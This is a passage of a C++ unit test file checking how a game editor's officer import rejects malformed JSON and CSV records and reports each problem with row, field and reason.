        // 850's spouse is 851 in the sample file.
        {"emptying an officer others refer to", withJson("familyName", u""_s),
         u"武将 850 的“配偶”仍指向这个位置", u"武将 851", u"姓"},
        {"unknown item", withJson("spearAptitude", u"Z"_s), u"不是列表中的一项", u"武将 851",
         u"枪兵"},
        {"officer reference too wide", withJson("father", 70000), u"65535", u"武将 851", u"父亲"},
        {"name over four bytes", withJson("familyName", u"诸葛亮孔"_s), u"最多 4 个字节",
         u"武将 851", u"姓"},
        {"name the game cannot store", withJson("givenName", u"😀"_s), u"无法存入", u"武将 851",
         u"名"},
        {"biography over 500 bytes", withJson("biography", QString(251, u'长')), u"最多 500 个字节",
         u"武将 851", u"列传"},
        {"raw of the wrong length", withJson("raw", u"00ff"_s), u"十六进制", u"武将 851", u"raw"},
        {"unknown debate skill", withJson("debateSkills", QJsonArray{u"唱歌"_s}), u"不是舌战特技",
         u"武将 851", u"舌战特技"},
        {"CSV unknown column", "\xEF\xBB\xBF编号,姓,年龄\r\n851,赵,30\r\n", u"不是武将的字段",
         u"第 1 行", u"年龄"},
        {"CSV row of the wrong width", csvHead + "851,赵,90\r\n", u"表头有 4 格", u"第 2 行", u""},
        {"CSV row one cell wider", csvHead + "851,赵,90,,\r\n", u"此行有 5 格，表头有 4 格",
         u"第 2 行", u""},
        {"CSV field named twice", "\xEF\xBB\xBF编号,统率,leadership\r\n851,90,90\r\n",
         u"与前面的列是同一个字段", u"第 1 行", u"leadership"},
        {"CSV hexadecimal after $", csvHead + "851,赵,$10,\r\n", u"须是整数", u"第 2 行", u"统率"},
        {"CSV hexadecimal after x", csvHead + "851,赵,x10,\r\n", u"须是整数", u"第 2 行", u"统率"},
        {"CSV hexadecimal after 0x", csvHead + "851,赵,0x10,\r\n", u"须是整数", u"第 2 行",
         u"统率"},
        {"CSV exponent", csvHead + "851,赵,1e2,\r\n", u"须是整数", u"第 2 行", u"统率"},
        {"CSV fraction point", csvHead + "851,赵,10.0,\r\n", u"须是整数", u"第 2 行", u"统率"},
        {"CSV space inside", csvHead + "851,赵,1 0,\r\n", u"须是整数", u"第 2 行", u"统率"},
        {"CSV officer number in hexadecimal", csvHead + "0x353,赵,90,\r\n", u"850 到 999",
         u"第 2 行", u"编号"},
        {"CSV reference to no officer", csvHead + "851,赵,90,5000\r\n", u"不是武将编号", u"第 2 行",
         u"父亲"},
        {"CSV quote never closes", csvHead + "851,\"赵,90,\r\n", u"引号没有闭合", u"第 2 行", u""},
        {"CSV without 编号", "\xEF\xBB\xBF姓,统率\r\n赵,90\r\n", u"缺少“编号”", u"第 1 行",
         u"编号"},
        {"CSV officer as a name only", csvHead + "851,赵,90,张飞\r\n", u"须是武将编号", u"第 2 行",
         u"父亲"},
        {"CSV the same officer twice", csvHead + "851,赵,90,\r\n851,钱,80,\r\n", u"不止一次",
         u"第 3 行", u"编号"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.tag);
        const ImportResult r = importOfficers(c.doc, file, test::shippedTables());
        EXPECT_FALSE(r.ok());
        EXPECT_TRUE(r.officers.isEmpty());
        // The image of a refused import is a blank one, not a copy of the file imported into, so a
        // caller must look at ok() before using it.
        EXPECT_EQ(r.image, OfficerFile()) << "nothing of the document is applied";
        // front() needs an entry. Moving on lets the remaining cases run after the checks above
        // have reported.
        if (r.problems.isEmpty()) {
            continue;
        }
        // Just the first problem is held to the table. The reason needs to contain the given part,
        // while place and field have to match exactly.
        const ImportProblem& p = r.problems.front();
        EXPECT_TRUE(p.why.contains(QString::fromUtf16(c.why))) << p.text().toStdString();
        EXPECT_EQ(p.place(), QString::fromUtf16(c.place)) << p.text().toStdString();
        EXPECT_EQ(p.field, QString::fromUtf16(c.field)) << p.text().toStdString();
    }
}

TEST_F(HandEdited, EveryBadValueOfADocumentIsReportedInOneList)
{
    // Three officers, three bad values, one good officer between them: all three reported, in
    // the document's order, and nothing applied.
    const QByteArray csv = exportOfficers(file, std::vector{850, 851, 852, 853}, OfficerFormat::Csv,
                                          test::shippedTables());
    CsvDocument d = CsvDocument::of(csv);
    // Index 0 is row 2 of the document, so the edits at 0, 2 and 3 should be reported for rows 2,
    // 4 and 5. Officer 851 in row 3 is the good one between them.
    d.set(0, u"统率"_s, u"300"_s);
    d.set(2, u"性别"_s, u"不明"_s);
    d.set(3, u"姓"_s, u"欧阳司马"_s);
    const ImportResult r = importOfficers(d.bytes(), file, test::shippedTables());
    // Stops the test on a wrong count, since the loop below reads three entries.
    ASSERT_EQ(r.problems.size(), 3) << problemsOf(r);
    const struct
    {
        int row;
        int officer;
        const char16_t* field;
        const char16_t* value;
    } expected[] = {
        {2, 850, u"统率", u"300"}, {4, 852, u"性别", u"不明"}, {5, 853, u"姓", u"欧阳司马"}};
    for (int i = 0; i < 3; ++i) {
        SCOPED_TRACE(i);
        EXPECT_EQ(r.problems[i].row, expected[i].row);
        EXPECT_EQ(r.problems[i].officer, expected[i].officer);
        EXPECT_EQ(r.problems[i].field, QString::fromUtf16(expected[i].field));
        // The problem quotes the cell as the document has it, so a person can search the
        // spreadsheet for it.
        EXPECT_EQ(r.problems[i].value, QString::fromUtf16(expected[i].value));
        EXPECT_TRUE(r.problems[i].text().startsWith(u"第 "_s + QString::number(expected[i].row)));
    }
    EXPECT_TRUE(r.officers.isEmpty());
}

TEST(ExchangeFormat, DetectedByFirstCharacterOrByFileName)
{
    // The byte-order mark, spaces and line breaks are passed over, and the brace that follows
    // decides for JSON.
    EXPECT_EQ(detectFormat("\xEF\xBB\xBF  \r\n{\"format\""), OfficerFormat::Json);
    EXPECT_EQ(detectFormat("\xEF\xBB\xBF编号,姓"), OfficerFormat::Csv);
    // The ending counts in capitals as well, and the folders before it play no part.
    EXPECT_EQ(formatOfFileName(u"a/b/Officers.JSON"), OfficerFormat::Json);
    EXPECT_EQ(formatOfFileName(u"x.csv"), OfficerFormat::Csv);
    EXPECT_EQ(formatOfFileName(u"MakeData.s11"), std::nullopt);
    // Officer numbers end at 999. Asking to export 1000 is a mistake of the calling code, so it
    // throws instead of returning a list of problems as an import does.
    EXPECT_THROW(exportOfficers(OfficerFile(), std::vector{1000}, OfficerFormat::Json,
                                test::shippedTables()),
                 std::invalid_argument);
}

TEST_F(HandEdited, BadHeaderCellsAndEveryBadCellOfTheOtherColumnsComeInOneList)
{
    // The second and fifth columns are bad: one label matches no field, the other names leadership
    // again after 统率. Their cells hold a plain 1, so what is reported in rows 2 and 3 comes from
    // the good columns.
    const QByteArray doc = "\xEF\xBB\xBF编号,魅 力,统率,性别,leadership,姓\r\n"
                           "850,1,300,男,1,赵\r\n"
                           "851,1,90,不明,1,欧阳司马\r\n"_ba;
    const ImportResult r = importOfficers(doc, file, test::shippedTables());
    // The header's problems come first, then those of the rows from top to bottom, and within a
    // row from left to right: in row 3, 性别 stands before 姓. Bad labels do not keep the rows from
    // being checked.
    const struct
    {
        int row;
        const char16_t* field;
        const char16_t* why;
    } expected[] = {
        {1, u"魅 力", u"不是武将的字段"}, {1, u"leadership", u"与前面的列是同一个字段"},
        {2, u"统率", u"0 到 255"},        {3, u"性别", u"不是列表中的一项"},
        {3, u"姓", u"最多 4 个字节"},
    };
    ASSERT_EQ(r.problems.size(), std::size(expected)) << problemsOf(r);
    for (std::size_t i = 0; i < std::size(expected); ++i) {
        SCOPED_TRACE(i);
        EXPECT_EQ(r.problems[qsizetype(i)].row, expected[i].row);
        EXPECT_EQ(r.problems[qsizetype(i)].field, QString::fromUtf16(expected[i].field));
        EXPECT_TRUE(r.problems[qsizetype(i)].why.contains(QString::fromUtf16(expected[i].why)))
            << r.problems[qsizetype(i)].text().toStdString();
    }
    EXPECT_TRUE(r.officers.isEmpty());
}
